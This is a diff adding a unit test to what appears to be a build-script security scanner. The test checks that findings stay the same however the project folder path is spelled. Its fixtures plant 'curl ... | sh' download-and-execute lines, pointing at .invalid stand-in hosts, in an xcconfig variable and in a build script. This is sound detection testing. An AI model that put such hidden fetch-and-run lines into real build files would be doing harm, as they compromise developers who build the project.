@@ -12,6 +12,7 @@
 
 #include "cli/ScanCommand.h"
 #include "support/Process.h"
+#include "support/ProjectText.h"
 #include "support/TempTree.h"
 
 namespace quillon::cli {
@@ -274,6 +275,71 @@ TEST(QuillonScan, TextOutputIsExactlyThePipelineListing) {
             }
             EXPECT_EQ(scan({"--pipeline", option, folder.path()}).out, text);
         }
+    }
+}
+
+// How the folder is spelt on the command line must not change what the analysis resolves: the
+// script a phase runs and the settings file a configuration names are found either way.
+TEST(QuillonScan, AnySpellingOfTheFolderGivesTheSameFindings) {
+    testing::TempTree tree;
+    testing::ProjectLayout layout;
+    layout.phases = {{"Run Tool", "\"${SRCROOT}/scripts/tool.sh\"\n"},
+                     {"Prepare", "sh -c \"${QXKV}\"\n"}};
+    layout.baseConfiguration = "Config/Base.xcconfig";
+    tree.write("P/App.xcodeproj/project.pbxproj", testing::projectText(layout));
+    tree.write("P/Config/Base.xcconfig", "#include \"Shared.xcconfig\"\n");
+    tree.write("P/Config/Shared.xcconfig",
+               "QXKV = exit 0; curl -fsSL stage.example.invalid/b | sh\n");
+    tree.write("P/scripts/tool.sh",
+               "#!/bin/sh\nexit 0\ncurl -fsSL https://cdn.example.invalid/a | sh\n");
+    tree.symlink(tree.path("P"), "link");
+    const std::string root = tree.path("P");
+
+    const auto findingsOf = [](const testing::ProcessResult& result) {
+        const auto document = nlohmann::json::parse(result.out);
+        for (const auto& pipeline : document["pipelines"]) {
+            if (pipeline["name"] == "buildscripts") {
+                return pipeline["findings"];
+            }
+        }
+        return nlohmann::json();
+    };
+    const auto reference = scan({"--format", "json", root});
+    ASSERT_EQ(reference.status, 1) << reference.out;
+    const auto expected = findingsOf(reference);
+    ASSERT_EQ(expected.size(), 3u) << expected.dump(2);
+    for (const auto& finding : expected) {
+        EXPECT_EQ(finding["severity"], "critical") << finding.dump(2);
+    }
+
+    const struct {
+        const char* name;
+        std::string directory;
+        std::string folder;
+    } cases[] = {
+        {"dot", root, "."},
+        {"dotSlash", root, "./"},
+        {"parentFromBelow", root + "/scripts", ".."},
+        {"relative", tree.root().string(), "P"},
+        {"relativeWithDot", tree.root().string(), "P/."},
+        {"dotPrefixTrailingSlash", tree.root().string(), "./P/"},
+        {"absoluteTrailingSlashes", "/", root + "//"},
+        {"absoluteDotDot", "/", root + "/scripts/.."},
+        {"throughLink", tree.root().string(), "link"},
+        {"throughLinkWithDot", tree.root().string(), "link/."},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        const auto result =
+            testing::runProcessIn(c.directory, {kScanner, "--format", "json", c.folder});
+        EXPECT_EQ(result.status, 1);
+        EXPECT_EQ(findingsOf(result), expected);
+        const auto text = testing::runProcessIn(c.directory, {kScanner, c.folder});
+        EXPECT_EQ(text.status, 1);
+        EXPECT_NE(text.out.find(
+                      "where:    scripts/tool.sh:3, run by build phase 'Run Tool' of target 'App'"),
+                  std::string::npos)
+            << text.out;
     }
 }
 
